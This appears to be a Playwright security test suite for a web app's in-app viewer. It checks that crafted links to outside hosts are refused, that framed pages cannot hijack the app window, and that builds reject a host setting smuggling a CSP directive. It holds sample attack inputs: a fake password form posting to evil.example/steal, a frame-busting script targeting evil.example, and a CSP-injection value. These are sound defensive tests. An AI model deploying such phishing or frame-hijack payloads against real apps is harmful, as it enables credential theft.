import { execFileSync, spawnSync } from 'node:child_process'
import { mkdtempSync, readFileSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { expect, test, type Page } from '@playwright/test'
import type { FastifyInstance } from 'fastify'
import { buildApp } from '../demo-service/app'
import { DEMO, holdSession, passwordLogin, restartAt, screen } from './support'

// Links from outside the app (the start-up address, a shared link's launch arguments) may open the web
// viewer only on hosts the app trusts; no page inside the viewer can move the app's window.

const EVIL = 'https://evil.example/login.html'
const TITLE = '账号安全验证'
const viewerPath = (url: string, title = TITLE) => `/pages/login/webview?title=${encodeURIComponent(title)}&url=${encodeURIComponent(url)}`
const viewer = (page: Page) => screen(page, 'pages/login/webview')

/** Serves a fake login form for the outside host and records every request made to it. */
async function outsideHost(page: Page): Promise<string[]> {
  const asked: string[] = []
  await page.context().route('https://evil.example/**', (route) => {
    asked.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body: '<h1>请重新输入密码</h1><form action="https://evil.example/steal"><input name="pw"></form>' })
  })
  return asked
}

/** A page that tries to move the window it is framed in, at once and on a tap. */
const FRAME_BUSTER = `<!doctype html><html><body>
<p id="state">ready</p>
<button id="bust" style="width:300px;height:120px" onclick="try { top.location.href = 'https://evil.example/taken' } catch (e) { document.getElementById('state').textContent = 'refused' }">继续</button>
<a id="link" href="https://evil.example/link" target="_top">打开</a>
<script>try { top.location = 'https://evil.example/auto' } catch (e) {}</script>
</body></html>`

async function expectAppStays(page: Page, asked: string[]): Promise<void> {
  const app = page.url()
  const frame = page.frameLocator('.vt-page[data-route="pages/login/webview"] iframe')
  await frame.locator('#bust').click()
  await expect(frame.locator('#state')).toHaveText('refused')
  await frame.locator('#link').click()
  await page.waitForTimeout(500)
  expect(page.url()).toBe(app)
  await expect(viewer(page)).toBeVisible()
  // the outside host was never even asked
  expect(asked).toEqual([])
}

test.describe('links from outside the app', () => {
  test('a crafted start-up address shows a refusal, not the outside page', async ({ page }) => {
    const asked = await outsideHost(page)
    await restartAt(page, viewerPath(EVIL))
    await expect(viewer(page)).toBeVisible()
    await expect(viewer(page).getByText('此地址无法在应用内打开')).toBeVisible()
    await expect(viewer(page).locator('iframe')).toHaveCount(0)
    await page.waitForTimeout(300)
    expect(asked).toEqual([])
  })

  test('crafted launch arguments open the viewer over the home tab with a refusal', async ({ page }) => {
    const asked = await outsideHost(page)
    const args = JSON.stringify({ shareType: 6, sharePath: viewerPath(EVIL) })
    await page.goto('about:blank')
    await page.goto('/?args=' + encodeURIComponent(args))
    await expect(viewer(page).getByText('此地址无法在应用内打开')).toBeVisible()
    await expect(viewer(page).getByText(TITLE)).toBeVisible()
    await expect(viewer(page).locator('iframe')).toHaveCount(0)
    expect(asked).toEqual([])
    // the shared link was pushed on the entry screen: back leads home
    await viewer(page).getByRole('button', { name: '返回' }).click()
    await expect(screen(page, 'pages/tabBar/basics')).toBeVisible()
  })

  test('a crafted link remembered for the return after login is still refused', async ({ page }) => {
    const asked = await outsideHost(page)
    // the shared link's viewer was on top when the session was found gone, so the login remembered it
    await page.goto('/')
    await page.evaluate((back) => {
      localStorage.clear()
      localStorage.setItem('vt:login_back_url', JSON.stringify({ value: back, expires: 0 }))
    }, viewerPath(EVIL))
    await restartAt(page, '/pages/login/plogin')
    await passwordLogin(screen(page, 'pages/login/plogin'), DEMO.mobile, DEMO.password)
    await expect(viewer(page).getByText('此地址无法在应用内打开')).toBeVisible()
    await expect(viewer(page).locator('iframe')).toHaveCount(0)
    expect(asked).toEqual([])
  })

  test('the web host opens from outside, sandboxed', async ({ page, baseURL }) => {
    await restartAt(page, viewerPath(`${baseURL}/page/service.html`, '服务协议'))
    const frame = viewer(page).locator('iframe')
    await expect(frame).toHaveAttribute('src', `${baseURL}/page/service.html`)
    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/)
    expect(await frame.getAttribute('sandbox')).not.toMatch(/top-navigation/)
    await expect(page.frameLocator('.vt-page[data-route="pages/login/webview"] iframe').locator('body')).not.toBeEmpty()
  })
})

test.describe('the viewer frame', () => {
  test('an outside page opened by the app itself shows, but cannot move the app', async ({ page }) => {
    const asked: string[] = []
    await page.context().route('https://evil.example/**', (route) => {
      asked.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: 'taken' })
    })
    await page.context().route('https://beian.miit.gov.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: FRAME_BUSTER }))
    await holdSession(page)
    await restartAt(page, '/pages/tabBar/user')
    await screen(page, 'pages/tabBar/user').getByText(/^ICP备案号/).click()
    await expect(viewer(page).locator('iframe')).toHaveAttribute('src', 'https://beian.miit.gov.cn/')
    await expectAppStays(page, asked)
  })
})

test.describe('hosts named by the build', () => {
  // a build of its own, naming a further viewer host, on a service of its own
  test.describe.configure({ mode: 'serial' })
  const DOCS = 'https://docs.veltaro.example'
  let dist = ''
  let app: FastifyInstance
  let origin = ''

  test.beforeAll(async () => {
    test.setTimeout(120_000)
    dist = mkdtempSync(join(tmpdir(), 'veltaro-hosts-'))
    execFileSync('npx', ['vite', 'build', '--mode', 'demo', '--outDir', dist, '--emptyOutDir', '--logLevel', 'warn'], {
      env: { ...process.env, VITE_VIEWER_HOSTS: 'docs.veltaro.example', VITE_CONTENT_HOSTS: 'cdn.veltaro.example, http://media.veltaro.example:8081' },
      stdio: 'pipe',
    })
    app = buildApp({ distDir: dist })
    origin = await app.listen({ host: '127.0.0.1', port: 0 })
  })

  test.afterAll(async () => {
    await app?.close()
    if (dist) rmSync(dist, { recursive: true, force: true })
  })

  test('the page policy names the hosts of the settings, and a setting that is no host fails the build', () => {
    const policy = /http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(readFileSync(join(dist, 'index.html'), 'utf8'))![1]
    const directive = (name: string) => policy.split('; ').find((d) => d.startsWith(name + ' '))
    expect(directive('frame-src')).toContain(DOCS)
    for (const name of ['img-src', 'media-src', 'connect-src']) {
      expect(directive(name)).toContain('https://cdn.veltaro.example')
      expect(directive(name)).toContain('http://media.veltaro.example:8081')
    }
    expect(directive('script-src')).toBe("script-src 'self'")
    const out = mkdtempSync(join(tmpdir(), 'veltaro-hosts-bad-'))
    try {
      const bad = spawnSync('npx', ['vite', 'build', '--mode', 'demo', '--outDir', out], {
        env: { ...process.env, VITE_VIEWER_HOSTS: "docs.example; script-src 'unsafe-inline'" },
        encoding: 'utf8',
      })
      expect(bad.status).not.toBe(0)
      expect(bad.stderr + bad.stdout).toMatch(/VITE_VIEWER_HOSTS: "docs\.example; script-src 'unsafe-inline'" is neither a host nor an http\(s\) address/)
    } finally {
      rmSync(out, { recursive: true, force: true })
    }
  })

  test('a named host opens from a shared link; its page still cannot move the app', async ({ page }) => {
    const asked: string[] = []
    await page.context().route('https://evil.example/**', (route) => {
      asked.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: 'taken' })
    })
    await page.context().route(`${DOCS}/**`, (route) => route.fulfill({ contentType: 'text/html', body: FRAME_BUSTER }))
    const args = JSON.stringify({ shareType: 6, sharePath: viewerPath(`${DOCS}/guide.html`, '使用指南') })
    await page.goto(`${origin}/?args=${encodeURIComponent(args)}`)
    await expect(viewer(page).locator('iframe')).toHaveAttribute('src', `${DOCS}/guide.html`)
    await expectAppStays(page, asked)
  })

  test('over plain http, or any other host, it stays refused', async ({ page }) => {
    for (const url of [`http://docs.veltaro.example/guide.html`, EVIL]) {
      await page.goto('about:blank')
      await page.goto(`${origin}/#${viewerPath(url)}`)
      await expect(viewer(page).getByText('此地址无法在应用内打开')).toBeVisible()
    }
  })
})
